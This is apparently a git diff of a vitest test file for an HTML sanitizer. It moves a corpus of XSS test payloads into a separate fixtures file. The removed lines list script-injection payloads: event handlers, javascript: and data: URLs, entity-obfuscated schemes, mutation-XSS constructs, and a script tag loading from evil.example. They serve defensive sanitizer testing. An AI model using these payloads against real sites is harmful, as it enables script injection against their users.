@@ -1,5 +1,6 @@
 import { describe, expect, it } from 'vitest';
 import { sanitizeNoteHtml, sanitizePreviewHtml } from './sanitizeNoteHtml';
+import { XSS_CORPUS } from './sanitizeNoteHtml.fixtures';
 
 const URL_ATTRS = new Set(['href', 'src', 'action', 'formaction', 'xlink:href', 'poster', 'background', 'srcdoc', 'data', 'srcset', 'ping']);
 const EXECUTABLE_ELEMENTS = new Set(['script', 'iframe', 'frame', 'object', 'embed', 'form', 'base', 'meta', 'link', 'style', 'svg', 'math', 'applet', 'portal']);
@@ -38,44 +39,6 @@ function dangers(html: string): string[] {
   return found;
 }
 
-const XSS_CORPUS: Array<[string, string]> = [
-  ['script', '<p>hi</p><script>window.__canary=1</script>'],
-  ['script uppercase', '<SCRIPT SRC=//evil.example/x.js></SCRIPT>'],
-  ['img onerror', '<img src="x" onerror="window.__canary=1">'],
-  ['body onload', '<body onload="window.__canary=1"><p>x</p></body>'],
-  ['handler with odd case', '<p oNcLiCk="window.__canary=1">x</p>'],
-  ['svg onload', '<svg onload="window.__canary=1"><circle r="5"/></svg>'],
-  ['svg link', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
-  ['javascript href', '<a href="javascript:alert(1)">x</a>'],
-  ['javascript with entities', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
-  ['javascript with newline', '<a href="java\nscript:alert(1)">x</a>'],
-  ['javascript upper and spaced', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
-  ['javascript entity-encoded colon', '<a href="javascript&colon;alert(1)">x</a>'],
-  ['vbscript', '<a href="vbscript:msgbox(1)">x</a>'],
-  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
-  ['data html attachment link', '<a download="x.html" href="data:text/html,<script>alert(1)</script>">x</a>'],
-  ['data svg attachment link', '<a data-attachment="true" href="data:image/svg+xml;base64,PHN2Zz4=">x</a>'],
-  ['data xhtml attachment link', '<a download href="data:application/xhtml+xml,x">x</a>'],
-  ['data on a plain link', '<a href="data:text/plain,hello">x</a>'],
-  ['data on poster', '<video poster="data:text/html,x" src="v.mp4"></video>'],
-  ['iframe srcdoc', '<iframe srcdoc="<script>window.__canary=1</script>"></iframe>'],
-  ['object', '<object data="javascript:alert(1)"></object><embed src="javascript:alert(1)">'],
-  ['form action', '<form action="javascript:alert(1)"><button formaction="javascript:alert(1)">go</button></form>'],
-  ['text input', '<input type="text" value="phish"><input name="password"><input type="image" src="x" onerror="alert(1)">'],
-  ['hidden checkbox lookalike', '<input type=" checkbox " onclick="alert(1)">'],
-  ['script in template', '<template><script>window.__canary=1</script><img src=x onerror="alert(1)"></template>'],
-  ['mutation: noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>'],
-  ['mutation: style in svg', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
-  ['mutation: math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>'],
-  ['mutation: form nesting', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>'],
-  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">'],
-  ['base href', '<base href="javascript:alert(1)//"><a href="x">x</a>'],
-  ['style tag', '<style>@import "javascript:alert(1)";</style><p>x</p>'],
-  ['link with blank target', '<a href="https://example.com" target="_blank">x</a>'],
-  ['blank target keeps other rel', '<a href="https://example.com" target="_BLANK" rel="nofollow">x</a>'],
-  ['video-node with script src', '<video-node src="javascript:alert(1)" title="x"></video-node>'],
-  ['details ontoggle', '<details open ontoggle="alert(1)"><summary>x</summary></details>'],
-];
 
 describe('sanitizeNoteHtml against script injection', () => {
   it.each(XSS_CORPUS)('%s: nothing executable survives, and a second pass changes nothing', (_name, payload) => {
